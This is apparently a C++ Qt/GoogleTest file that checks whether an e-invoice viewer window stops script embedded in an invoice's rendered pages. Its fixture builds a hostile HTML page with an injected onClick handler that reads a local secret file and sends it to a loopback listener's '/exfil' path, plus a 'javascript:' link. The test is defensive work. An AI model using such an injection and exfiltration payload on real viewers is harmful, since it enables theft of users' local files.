// The invoice's pages in the window: script from an invoice reads no local file, reaches no
// address and leads nowhere; an address of the invoice opens in the user's browser only after a
// question. A listener on the loopback interface must see nothing.

#include "app/TFM_Haupt.h"
#include "core/workflow/FileUrl.h"

#include "support/LoopbackListener.h"
#include "support/StandinDistribution.h"
#include "support/TempDir.h"

#include "WindowFixture.h"

#include <QSignalSpy>
#include <QTest>

#include <gtest/gtest.h>

namespace {

using namespace windowtest;
using belegwart::test::LoopbackListener;

const char* const Invoice =
    "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
    "<ubl:Invoice xmlns:ubl=\"urn:oasis:names:specification:ubl:schema:xsd:Invoice-2\" "
    "xmlns:cbc=\"urn:oasis:names:specification:ubl:schema:xsd:CommonBasicComponents-2\">"
    "<cbc:CustomizationID>urn:cen.eu:en16931:2017#compliant#urn:xeinkauf.de:kosit:xrechnung_3.0"
    "</cbc:CustomizationID><cbc:ID>R-1</cbc:ID></ubl:Invoice>\n";

// The attachments' part as the unpatched visualisation wrote it for a hostile invoice: BT-122
// breaks out of the handler's string, BT-124 is a "javascript:" address; one ordinary address.
std::string HostileRendering(const std::filesystem::path& secret, int port) {
    const std::string out = "'http://127.0.0.1:" + std::to_string(port);
    const std::string steal =
        "(function(){var t='nichts';try{var r=new XMLHttpRequest();r.open('GET','" +
        belegwart::workflow::FileUrlFromPath(secret) +
        "',false);r.send();t=r.responseText;}catch(e){t='verweigert';}document.title=t;location.href=" + out +
        "/exfil?'+encodeURIComponent(t);})()";
    return "<!DOCTYPE html>\n<html><head><meta charset=\"UTF-8\"><title>Rechnung</title></head><body>"
           "<script src='xrechnung-viewer.js'></script>"
           "<h1>Anlagen</h1>"
           "<a id=\"oeffnen\" href=\"#\" onClick=\"downloadData(''+" +
           steal +
           "+'')\">Öffnen</a>"
           "<a id=\"skript\" href=\"javascript:location.href=" +
           out +
           "/js'\">javascript</a>"
           "<a id=\"extern\" href=\"https://rechnung.example/beleg?nr=1\">extern</a>"
           "</body></html>\n";
}

void Click(QWebEngineView* browser, const char* id) {
    browser->page()->runJavaScript(
        QStringLiteral("document.getElementById('%1').click()").arg(QLatin1String(id)));
    QTest::qWait(1500);
}

class InvoicePages : public ::testing::Test {
protected:
    void SetUp() override {
        ASSERT_NE(listener.port(), 0);
        WriteFile(w.dir / "geheim.txt", "GEHEIM-4711");
        // The viewer's script, which the page links beside itself, as the visualisation has it.
        for (const char* folder :
             {"Distribution/visualization30x/xsl", "Distribution/visualization23x/xsl", "."})
            WriteFile(w.dir / folder / "xrechnung-viewer.js",
                      "function downloadData(id) { window.geladen = id; }\n");
        w.dist->setHtmlRendering(HostileRendering(w.dir / "geheim.txt", listener.port()));
        w->show();
    }

    // Clicks the hostile links of the page browser 2 shows: nothing leaves, nothing is asked.
    void ExpectTheScriptGoesNowhere() {
        Click(w->EdgeBrowser2, "oeffnen");
        Click(w->EdgeBrowser2, "skript");
        EXPECT_EQ(listener.requests(), 0);
        EXPECT_FALSE(w->EdgeBrowser2->title().contains(QStringLiteral("GEHEIM")))
            << w->EdgeBrowser2->title().toStdString();
        EXPECT_TRUE(w.questions.isEmpty()) << w.questions.join(QLatin1Char('|')).toStdString();
        EXPECT_TRUE(w.openedUrls.isEmpty());
    }

    LoopbackListener listener;
    Window w;
};

TEST_F(InvoicePages, ScriptFromAnInvoiceReachesNothingAfterACheck) {
    WriteFile(w.dir / "in/r.xml", Invoice);
    w.chosen = QString::fromStdString((w.dir / "in/r.xml").string());
    ASSERT_TRUE(w.runCheck());
    ASSERT_TRUE(PageShows(w->EdgeBrowser2, QStringLiteral("Öffnen")));
    ExpectTheScriptGoesNowhere();
}

// The window's own guard, for a page without the written page's policy.
TEST_F(InvoicePages, TheWindowLetsNoPageOfTheInvoiceReadFilesOrLeave) {
    WriteFile(w.dir / "seite.html", HostileRendering(w.dir / "geheim.txt", listener.port()));
    QSignalSpy loaded(w->EdgeBrowser2, &QWebEngineView::loadFinished);
    w->Navigate(2, belegwart::workflow::FileUrlFromPath(w.dir / "seite.html"));
    ASSERT_TRUE(loaded.wait(20000));
    ExpectTheScriptGoesNowhere();
    const QUrl shown = w->EdgeBrowser2->url();
    EXPECT_TRUE(shown.isLocalFile()) << shown.toString().toStdString();

    // An ordinary address: asked in German, opened outside only on "Ja".
    Click(w->EdgeBrowser2, "extern");
    ASSERT_EQ(w.questions.size(), 1);
    EXPECT_TRUE(w.questions[0].contains(QStringLiteral("https://rechnung.example/beleg?nr=1")));
    EXPECT_TRUE(w.questions[0].contains(QStringLiteral("Web-Browser")));
    EXPECT_TRUE(w.openedUrls.isEmpty());
    w.answer = true;
    Click(w->EdgeBrowser2, "extern");
    EXPECT_EQ(w.openedUrls, QStringList{QStringLiteral("https://rechnung.example/beleg?nr=1")});
    EXPECT_EQ(w->EdgeBrowser2->url(), shown);
    EXPECT_EQ(listener.requests(), 0);
}

} // namespace
